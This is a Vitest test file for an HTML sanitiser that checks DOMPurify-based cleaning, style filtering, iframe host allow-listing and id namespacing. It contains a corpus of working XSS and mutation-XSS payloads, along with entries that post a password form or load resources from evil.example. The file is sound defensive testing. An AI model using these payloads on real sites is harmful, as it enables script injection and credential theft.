// @vitest-environment jsdom
import DOMPurify from 'dompurify';
import { describe, expect, it } from 'vitest';
import { embedFrameHosts, isEmbedFrameAddress } from './embedFrames';
import { safeStyle } from './safeStyle';
import { FRAME_SANDBOX, guardSharedSanitizer, sanitizeChildrenInPlace, sanitizeHtml } from './sanitizeHtml';

/**
 * Lower case, to match the lowered localName; SVG would otherwise give foreignObject with a
 * capital.
 */
const FORBIDDEN_ELEMENTS = new Set(['script', 'style', 'object', 'embed', 'base', 'meta', 'link', 'foreignobject', 'frame', 'frameset']);
/**
 * Anchored at the start because it is tested against the value with its blanks stripped and its
 * letters lowered.
 */
const SCRIPT_ADDRESS = /^(?:javascript|vbscript|data:text\/html)/;

/** Every way in which sanitised markup could still run script or restyle the app. */
function dangersIn(html: string): string[] {
  // A template's content is parsed without running scripts or loading images, so even the
  // unsanitised corpus can be examined here.
  const template = document.createElement('template');
  template.innerHTML = html;
  const dangers: string[] = [];
  for (const element of template.content.querySelectorAll('*')) {
    const name = element.localName.toLowerCase();
    // One element can add several entries: one for its name and one for each attribute that breaks
    // a rule.
    if (FORBIDDEN_ELEMENTS.has(name)) dangers.push(`<${name}>`);
    for (const { name: attribute, value } of element.attributes) {
      // Browsers skip blanks and control characters inside a scheme.
      const address = [...value].filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase();
      if (attribute.toLowerCase().startsWith('on')) dangers.push(`${name}[${attribute}]`);
      if (attribute === 'srcdoc') dangers.push(`${name}[srcdoc]`);
      // A tab inside the scheme, as in the entity case, is code 9 and has been dropped, so the
      // address reads javascript:alert(1) and matches. The second test also finds the scheme
      // further into a value.
      if (SCRIPT_ADDRESS.test(address) || address.includes('javascript:')) dangers.push(`${name}[${attribute}=${value}]`);
    }
  }
  return dangers;
}

/**
 * One entry for each way in: handlers, script addresses in several spellings, elements that load
 * or restyle, frames, and SVG or MathML nesting where the parser changes its rules midway. A new
 * trick belongs here, and both the cleaning test and the check on dangersIn pick it up.
 */
const hostile = [
  '<img src="x" onerror="alert(1)">',
  '<p onclick="alert(1)" onmouseover="alert(2)">text</p>',
  '<a href="javascript:alert(1)">link</a>',
  '<a href="  JaVaScRiPt:alert(1)">spaced</a>',
  '<a href="java&#x09;script:alert(1)">entity tab</a>',
  '<a href="vbscript:msgbox(1)">vb</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>',
  '<script>alert(1)</script><p>after</p>',
  '<scr<script>ipt>alert(1)</script>',
  '<style>body { display: none }</style><p>styled</p>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe src="https://player.vimeo.com/video/1" srcdoc="<img src=x onerror=alert(1)>"></iframe>',
  '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<form><button formaction="javascript:alert(1)">go</button></form>',
  '<svg onload="alert(1)"><circle r="5"/></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text y="10">x</text></a></svg>',
  '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>',
  '<svg><style>@import "https://evil.example/x.css";</style></svg>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<details open ontoggle="alert(1)"><summary>x</summary></details>',
  '<video><source onerror="alert(1)"></video>',
  '<div data-x="1" onfocus="alert(1)" autofocus tabindex="0">focus</div>',
];

describe('sanitizeHtml with hostile markup', () => {
  it.each(hostile)('leaves nothing that runs or restyles: %s', (html) => {
    expect(dangersIn(sanitizeHtml(html))).toEqual([]);
  });

  it('finds the dangers in the unsanitised corpus, so the check itself works', () => {
    const unsafe = hostile.filter((html) => dangersIn(html).length > 0);
    // With 33 entries the bound is 24.75, so at least 25 must be recognised before cleaning.
    // Without this, a dangersIn that found nothing would let each case above pass.
    expect(unsafe.length).toBeGreaterThan(hostile.length * 0.75);
  });

  it('keeps the text around what it removes', () => {
    // A script goes together with its text, while a link loses only the address and keeps its
    // element and words.
    expect(sanitizeHtml('<script>alert(1)</script><p>after</p>')).toBe('<p>after</p>');
    expect(sanitizeHtml('<a href="javascript:alert(1)">link</a>')).toBe('<a>link</a>');
  });
});

describe('sanitizeHtml with course content', () => {
  it.each([
    ['MathML', '<math><mfrac><mi>a</mi><mn>2</mn></mfrac><msup><mi>x</mi><mn>3</mn></msup></math>'],
    ['SVG drawings', '<svg class="icon" viewBox="0 0 10 10" width="10" height="10"><path d="M0 0L10 10" fill="#333"></path></svg>'],
    ['classes and data attributes', '<p class="callout big-idea" data-family-id="abc-1" data-waveform="/w.json">Text</p>'],
    ['links and images', '<a href="https://example.com/page">page</a><img src="https://example.com/i.png" alt="Map">'],
    ['tables', '<table><thead><tr><th scope="col">Year</th></tr></thead><tbody><tr><td>1863</td></tr></tbody></table>'],
    ['inline styles', '<span style="text-decoration: underline;">under</span>'],
    ['citations', '<ref data-source-ids="src-1 src-2"><span data-source-family-id="src-1">(Lee, 1998)</span></ref>'],
    ['links to the learning-management system', '<a class="lorvane-big-link" lms-course-redirect="course">Open the course</a>'],
    ['audio snippet links', '<span waveform-player-ref="el-audio" start="2.5" end="4">listen</span>'],
  ])('keeps %s', (_case, html) => {
    // Compares the whole string, so the samples are written as the browser serialises them: double
    // quotes, closing tags on path, and a semicolon ending the style, as safeStyle writes it. None
    // has an id, which would come back prefixed.
    expect(sanitizeHtml(html)).toBe(html);
  });
});

/**
 * Gives the sanitised markup as a fragment to query, so that a test does not depend on the order
 * of attributes.
 */
const parsed = (html: string) => {
  const template = document.createElement('template');
  template.innerHTML = sanitizeHtml(html);
  return template.content;
};

describe('the sanitiser\u2019s policy', () => {
  it.each([
    ['a video player of a media host', 'https://cdnapisec.kaltura.com/p/1/embedIframeJs/uiconf_id/2', true],
    ['a host below the media domain', 'https://www.kaltura.com/index.php/extwidget/preview', true],
    ['Brightcove\u2019s players', 'https://players.brightcove.net/1/default_default/index.html?videoId=2', true],
    ['any other host', 'https://evil.example/player', false],
    ['a look-alike host', 'https://players.brightcove.net.evil.example/x', false],
    ['a media host over plain http', 'http://player.vimeo.com/video/1', false],
    ['a media host with credentials', 'https://user:pw@player.vimeo.com/video/1', false],
    ['a script address', 'javascript:alert(1)', false],
  ])('lets a frame show %s only when it is one of the media hosts', (_case, address, allowed) => {
    // embedFrameHosts reads the build setting, so these expectations hold for the default list. A
    // "*." entry matches by the end of the host name, dot included; the others must be equal,
    // which is why a media host's name followed by another domain fails.
    expect(isEmbedFrameAddress(address, embedFrameHosts())).toBe(allowed);
    // A refused address removes the whole iframe, not just its src.
    expect(parsed(`<iframe src="${address}"></iframe>`).querySelectorAll('iframe')).toHaveLength(allowed ? 1 : 0);
  });

  it('sandboxes a kept frame and takes away every power but playing', () => {
    const frame = parsed('<iframe src="https://player.vimeo.com/video/1" allow="camera; microphone; geolocation; autoplay; fullscreen; payment" allowfullscreen="" srcdoc="<p>x</p>"></iframe>').querySelector('iframe')!;
    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    // Of the six features asked for, only these two stay, joined again with a semicolon.
    expect(frame.getAttribute('allow')).toBe('autoplay; fullscreen');
    expect(frame.hasAttribute('srcdoc')).toBe(false);
  });

  it('keeps no form, and no attribute that would post one elsewhere', () => {
    const content = parsed('<form action="https://evil.example/steal" method="post"><input name="password"><button formaction="https://evil.example/">Send</button></form><a href="https://example.com" ping="https://evil.example/ping">x</a>');
    expect(content.querySelector('form')).toBeNull();
    // The second look covers attributes on elements that may survive without the form, such as the
    // button and the link.
    expect(content.querySelector('[formaction], [action], [ping]')).toBeNull();
  });

  it.each([
    ['colours and text', 'color: #333; text-align: center; font-weight: bold', 'color: #333; text-align: center; font-weight: bold;'],
    ['spacing, borders and sizes of tables and images', 'width: 50%; border: 1px solid #ccc; padding: 4px 8px', 'width: 50%; border: 1px solid #ccc; padding: 4px 8px;'],
    ['a background image from elsewhere', 'background: url(https://evil.example/track.png); color: red', 'color: red;'],
    ['an address hidden in a colour', 'background-color: red; list-style: url(https://evil.example/x)', 'background-color: red;'],
    ['an escaped address', 'background-color: u\\72 l(https://evil.example/x)', ''],
    ['fixed positioning over the screen', 'position: fixed; top: 0; left: 0; z-index: 99999; width: 100vw; height: 100vh', ''],
    ['transforms and absolute placing', 'position: absolute; inset: 0; transform: scale(40)', ''],
    ['an import', 'color: red; @import "https://evil.example/x.css"', 'color: red;'],
  ])('keeps of a style attribute with %s only what cannot fetch or cover the screen', (_case, style, kept) => {
    // Trace of the fixed positioning case: position, top, left and z-index are not on the list of
    // properties; width and height are, but their values in vw and vh are refused, so nothing is
    // left. In the import case the piece is cut at its first colon, inside the address, and what
    // stands before it is no allowed property. In the escaped case the backslash alone is enough
    // to drop the value.
    expect(safeStyle(style)).toBe(kept);
    // The import case holds double quotes, which would end the attribute early if they were not
    // escaped.
    const span = parsed(`<span style="${style.replace(/"/g, '&quot;')}">x</span>`).querySelector('span')!;
    // A style with nothing left may come back as an empty attribute or none; both count as the
    // empty text.
    expect(span.getAttribute('style') ?? '').toBe(kept);
  });

  it('namespaces ids and names so that none becomes a window global, and keeps the page\u2019s own links to them', () => {
    // Holds an id or name of each kind together with the ways to point at one: a fragment link,
    // aria-describedby, a label's for, and url(#...) in an SVG fill. An element named
    // getElementById or location could otherwise hide the document's or window's own member.
    const content = parsed(
      '<p>See<a href="#fn1" aria-describedby="note">1</a></p><ol><li id="fn1">Note</li></ol><span id="note">n</span>' +
        '<img name="getElementById"><form id="location"></form><label for="fn1">x</label>' +
        '<svg><defs><linearGradient id="g"></linearGradient></defs><rect fill="url(#g)"></rect></svg>',
    );
    // Four elements had an id, but the form is removed, so three remain, in document order.
    expect([...content.querySelectorAll('[id]')].map((element) => element.id)).toEqual(['user-content-fn1', 'user-content-note', 'user-content-g']);
    expect(content.querySelector('img')!.getAttribute('name')).toBe('user-content-getElementById');
    // References take the same prefix as their targets; with only one side renamed, the footnote
    // link would lead nowhere.
    expect(content.querySelector('a')!.getAttribute('href')).toBe('#user-content-fn1');
    expect(content.querySelector('a')!.getAttribute('aria-describedby')).toBe('user-content-note');
    expect(content.querySelector('label')!.getAttribute('for')).toBe('user-content-fn1');
    expect(content.querySelector('rect')!.getAttribute('fill')).toBe('url(#user-content-g)');
  });

  it('keeps ids as they are only when asked, for HTML read into the app\u2019s own model', () => {
    // Exact equality shows that keepIds leaves the id and the markup around it untouched.
    expect(sanitizeHtml('<mark id="a1" class="citation">x</mark>', { keepIds: true })).toBe('<mark id="a1" class="citation">x</mark>');
    expect(sanitizeHtml('<mark id="a1" class="citation">x</mark>')).toContain('id="user-content-a1"');
    // keepIds concerns ids alone; handlers are still removed.
    expect(sanitizeHtml('<img src=x onerror=alert(1)>', { keepIds: true })).toBe('<img src="x">');
  });

  it.each([
    ['namespaced first, then kept', [false, true, false, true]],
    ['kept first, then namespaced', [true, false, true, false]],
  ])('gives each way its own result whatever was sanitised before, again and again: %s', (_order, keepIdsInTurn) => {
    // The link points at its own paragraph, so the id and the reference to it are both seen to
    // follow the same setting.
    const html = '<p id="n2">Note <a href="#n2">2</a></p>';
    // Four calls in alternation: a setting that leaked from one call into the next would show as a
    // prefix too many or too few from the second result on.
    const results = keepIdsInTurn.map((keepIds) => sanitizeHtml(html, { keepIds }));
    expect(results).toEqual(
      keepIdsInTurn.map((keepIds) => (keepIds ? html : '<p id="user-content-n2">Note <a href="#user-content-n2">2</a></p>')),
    );
  });

  it('keeps the target of a link that leaves the app, without a hold on the app, and drops it within the app', () => {
    const content = parsed('<a href="https://example.com/source" target="_top">out</a><a href="/courses/1" target="_blank">in</a>');
    const [out, within] = content.querySelectorAll('a');
    // The _top of the input becomes _blank, so the page opens beside the app instead of replacing
    // it, and noopener gives it no window.opener to reach back through.
    expect([out.getAttribute('target'), out.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    // A relative address resolves to the page's own origin and so counts as a link within the app.
    expect(within.hasAttribute('target')).toBe(false);
  });

  it('keeps MathML\u2019s semantics and its TeX annotation, and never an HTML annotation', () => {
    const html =
      '<math><semantics><mrow><mi>x</mi><mo>=</mo><mn>2</mn></mrow><annotation encoding="application/x-tex">x = 2</annotation></semantics></math>';
    expect(sanitizeHtml(html)).toBe(html);
    // An annotation-xml with the encoding text/html makes the parser read its children as HTML, so
    // the element and the image in it must both be gone. The plain annotation above holds only
    // text.
    expect(parsed('<math><semantics><mi>x</mi><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></semantics></math>').querySelector('annotation-xml, img')).toBeNull();
  });
});

describe('the shared sanitiser that libraries use themselves', () => {
  // The timeline viewer's own rules: frames kept, and the defaults' styles.
  const libraryRules = { ADD_TAGS: ['iframe'], ADD_ATTR: ['frameborder', 'target'] };
  // Calls the DOMPurify instance that this file imports, with the library's rules instead of
  // sanitizeHtml, so what changes between two calls is the guard's doing.
  const librarySanitized = (html: string) => {
    const template = document.createElement('template');
    template.innerHTML = DOMPurify.sanitize(html, libraryRules);
    return template.content;
  };
  // Hides the corpus of the same name within this block: one frame from a foreign host, one from a
  // media host, and a style that mixes allowed and refused properties.
  const hostile = '<p style="position: fixed; inset: 0; color: red">x</p><iframe src="https://evil.example/x"></iframe><iframe src="https://player.vimeo.com/video/1" allow="camera; autoplay"></iframe>';

  it('keeps to the policy once guarded: frames only from media hosts, sandboxed, and styles that cannot cover the screen', () => {
    // Both frames pass before the guard, which shows that the library's rules alone would keep
    // them. Nothing here takes the guard off again, so a test that needs the unguarded sanitiser
    // has to run before this one.
    expect(librarySanitized(hostile).querySelectorAll('iframe')).toHaveLength(2);
    guardSharedSanitizer();
    // The second call must change nothing, as more than one caller may set the guard.
    guardSharedSanitizer();
    const content = librarySanitized(hostile);
    // The null says that the whole allow attribute is gone here, whereas sanitizeHtml keeps
    // autoplay and fullscreen in it.
    expect([...content.querySelectorAll('iframe')].map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox'), frame.getAttribute('allow')])).toEqual([
      ['https://player.vimeo.com/video/1', FRAME_SANDBOX, null],
    ]);
    expect(content.querySelector('p')!.getAttribute('style')).toBe('color: red;');
  });
});

describe('markup a library has written, held to the policy in place', () => {
  it('cleans the children where they are, removes those the policy forbids, and leaves the library\u2019s own element alone', () => {
    const parent = document.createElement('div');
    // This style would be emptied if the parent were cleaned too, so finding it unchanged at the
    // end proves that only the children are touched.
    parent.setAttribute('style', 'position: absolute; left: 10px;');
    parent.innerHTML = `<p id="note" onclick="alert(1)" style="position: fixed; color: red">text</p><style>body { display: none }</style>${'<form action="https://evil.example/"><input name="password"></form>'}<img src="x" onerror="alert(1)">`;
    // Held from before the cleaning, to tell later whether the same node is still in place.
    const paragraph = parent.querySelector('p');
    sanitizeChildrenInPlace(parent);
    // The style element and the form are gone with their contents. The order of attributes is part
    // of the comparison: style comes before id, although the input had them the other way round.
    expect(parent.innerHTML).toBe('<p style="color: red;" id="user-content-note">text</p><img src="x">');
    // The node itself must survive, since a library may hold references to it or have listeners on
    // it that a replacement from new markup would lose.
    expect(parent.firstElementChild).toBe(paragraph);
    expect(parent.getAttribute('style')).toBe('position: absolute; left: 10px;');
    expect(dangersIn(parent.innerHTML)).toEqual([]);
  });
});

